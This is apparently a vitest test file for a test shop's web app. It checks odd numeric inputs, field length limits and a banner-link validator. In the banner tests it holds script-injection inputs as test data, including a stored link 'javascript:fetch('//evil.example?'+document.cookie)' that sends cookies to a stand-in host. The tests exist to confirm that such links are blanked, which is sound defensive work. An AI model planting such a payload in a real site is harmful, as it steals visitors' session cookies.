/*
 * Sends a test shop numbers, texts and links at and past the edges of what it takes, and checks
 * that odd input gets a settled reply instead of a server error. The cases share one shop, built
 * while the module loads and closed after the last test, so a row that one case stores stays there
 * for those that follow. The first group sends raw page addresses, form posts and query strings;
 * the second builds its queries from the protocol's operation table; the last calls the link
 * functions directly and then checks the same rule through a request.
 */
import { afterAll, describe, expect, it } from "vitest";
import { type OperationName, operations, toWire } from "../../protocol/index.js";
import { bannerLink, isBannerLink } from "../src/domain/links.js";
import { buildTestShop } from "./helper.js";

const t = await buildTestShop();
afterAll(() => t.close());

// Past PostgreSQL's integer range, past a double's exact range, signs and forms a number may take.
const ODD_NUMBERS = ["9000000001", "2147483648", "99999999999999999999", "-1", "1e3", "0x10", " 7 ", ""];

describe("numbers outside what the shop keeps", () => {
  // %j prints the value as JSON, so " 7 " and the empty string stay visible in the test's name.
  it.each(ODD_NUMBERS)("the sandbox Pay and Cancel answer 'no such payment' for payment=%j", async (n) => {
    for (const url of ["/app/payment/sandbox/pay", "/app/payment/sandbox/cancel"]) {
      const res = await t.app.inject({
        method: "POST",
        url,
        headers: { "content-type": "application/x-www-form-urlencoded" },
        payload: new URLSearchParams({ payment: n, token: "x" }).toString(),
      });
      // Each form gets the same status and text, so the reply does not tell an unreadable number
      // from one that matches no payment.
      expect(res.statusCode).toBe(404);
      expect(res.body).toBe("no such payment");
    }
  });

  it.each(ODD_NUMBERS)("the payment pages answer their 'not found' page for %j", async (n) => {
    // Encoding keeps the spaces of " 7 " in the address as %207%20, so the page receives the value
    // exactly as listed.
    const q = encodeURIComponent(n);
    for (const url of [
      `/app/index.php?orderid=${q}`,
      `/app/payment/pay.php?oid=${q}`,
      `/app/index1.php?payid=${q}`,
    ]) {
      const res = await t.app.inject({ url });
      expect(res.statusCode).toBe(404);
      expect(res.headers["content-type"]).toMatch(/^text\/html/);
    }
    // These two pages answer 200 whatever number they are given, so they stand apart from the 404
    // pages above.
    for (const url of [`/app/success.php?orderid=${q}`, `/app/successpayment.php?payid=${q}`])
      expect((await t.app.inject({ url })).statusCode).toBe(200);
  });

  it.each([
    "productid=9000000001&ordertocheck=null",
    "getproductdt=9000000001&ordertocheck=9000000001",
    "orderdetail=9000000001",
    "orderdetails=99999999999999999999",
    "eventdetail=9000000001",
    "getalbum=9000000001",
    "removepro=9000000001",
    "rowid=9000000001&qty=2",
    "cartcnt=9000000001",
  ])("the endpoint never answers 500 to %s", async (q) => {
    // Only a server error fails here; which reply below 500 comes back is left open.
    const res = await t.call(q);
    expect(res.status).toBeLessThan(500);
  });
});

describe("lengths and ranges the shop takes", () => {
  // toWire renames arguments per operation, which is why quantity is refused as qty for
  // setLineQuantity but as productqty for addToCart.
  const query = (op: OperationName, args: Record<string, string>) =>
    new URLSearchParams(toWire(operations[op], args)).toString();

  // Each value just inside its limit is taken on to the operation; just past it, the request is
  // refused with a text that names the parameter as it travels.
  it.each<[OperationName, string, string, string, string]>([
    ["placeOrder", "address", "a".repeat(500), "a".repeat(501), "parameter addressnew is too long"],
    ["placeOrder", "postcode", "4".repeat(20), "4".repeat(21), "parameter postcod is too long"],
    ["placeOrder", "notes", "n".repeat(2000), "n".repeat(2001), "parameter saddress is too long"],
    ["placeOrder", "deliveryDate", "d".repeat(100), "d".repeat(101), "parameter deliverydate is too long"],
    ["payOnline", "firstName", "f".repeat(100), "f".repeat(101), "parameter onlinepayment is too long"],
    ["payOnline", "remark", "r".repeat(1000), "r".repeat(1001), "parameter cremark is too long"],
    ["setLineQuantity", "quantity", "9999", "10000", "parameter qty is out of range"],
    ["setLineQuantity", "quantity", "1", "0", "parameter qty is out of range"],
    ["addToCart", "quantity", "9999", "10000", "parameter productqty is out of range"],
    ["addToCart", "quantity", " 3 ", "two", "parameter productqty must be a whole number"],
    ["setProductQuantity", "productId", "999999999", "1000000000", "parameter rowid1 must be a whole number"],
    ["setProductQuantity", "productId", "0", "abc", "parameter rowid1 must be a whole number"],
  ])("%s %s", async (op, name, inside, past, refusal) => {
    // One base serves all the operations. The tested value is spread in after it and so replaces
    // the base's "1": for productId 999999999 the arguments are quantity 1, productId 999999999,
    // lineId 1.
    const base = { quantity: "1", productId: "1", lineId: "1" };
    const taken = await t.call(query(op, { ...base, [name]: inside }));
    expect(taken.status).toBe(200);
    const refused = await t.call(query(op, { ...base, [name]: past }));
    // Compared as a pair, so a failure shows status and text together. A tenth digit gets the
    // whole-number text and not a range one: 1000000000 is refused in the same words as abc.
    expect([refused.status, refused.text]).toEqual([400, refusal]);
  });
});

describe("banner links", () => {
  it.each([
    ["#/product_category?getcategory=1&subcategory=0", true],
    ["#/quick_buy", true],
    ["https://blog.greenbasket.test/summer", true],
    ["http://example.com", true],
    ["javascript:alert(1)", false],
    ["JAVASCRIPT:alert(1)", false],
    [" javascript:alert(1)", false],
    ["data:text/html,<script>alert(1)</script>", false],
    ["intent://scan#Intent;end", false],
    ["//evil.example/x", false],
    ["https://", false],
    ["#/a b", false],
    ["", false],
  ])("%j is a banner link: %s", (link, ok) => {
    expect(isBannerLink(link)).toBe(ok);
    // A link that passes comes back unchanged; one that fails becomes the empty string.
    expect(bannerLink(link)).toBe(ok ? link : "");
  });

  it("serves a stored link of another scheme as no link, and keeps the picture", async () => {
    // The row goes straight into the table, past any check made on saving, so it is the reading
    // side that has to drop the link. Position 99 puts it last, where at(-1) looks for it.
    await t.shop.db
      .insertInto("banners")
      .values({
        image: "evil.svg",
        mlink: "javascript:fetch('//evil.example?'+document.cookie)",
        position: 99,
      })
      .execute();
    const banners = (await t.call("appmasthead=1")).json<Array<{ image: string; mlink: string }>>();
    expect(banners.at(-1)).toEqual({ image: "evil.svg", mlink: "" });
    // The other banners must keep their links, which shows that blanking hits only the bad one.
    expect(banners.slice(0, -1).every((b) => b.mlink !== "")).toBe(true);
  });
});
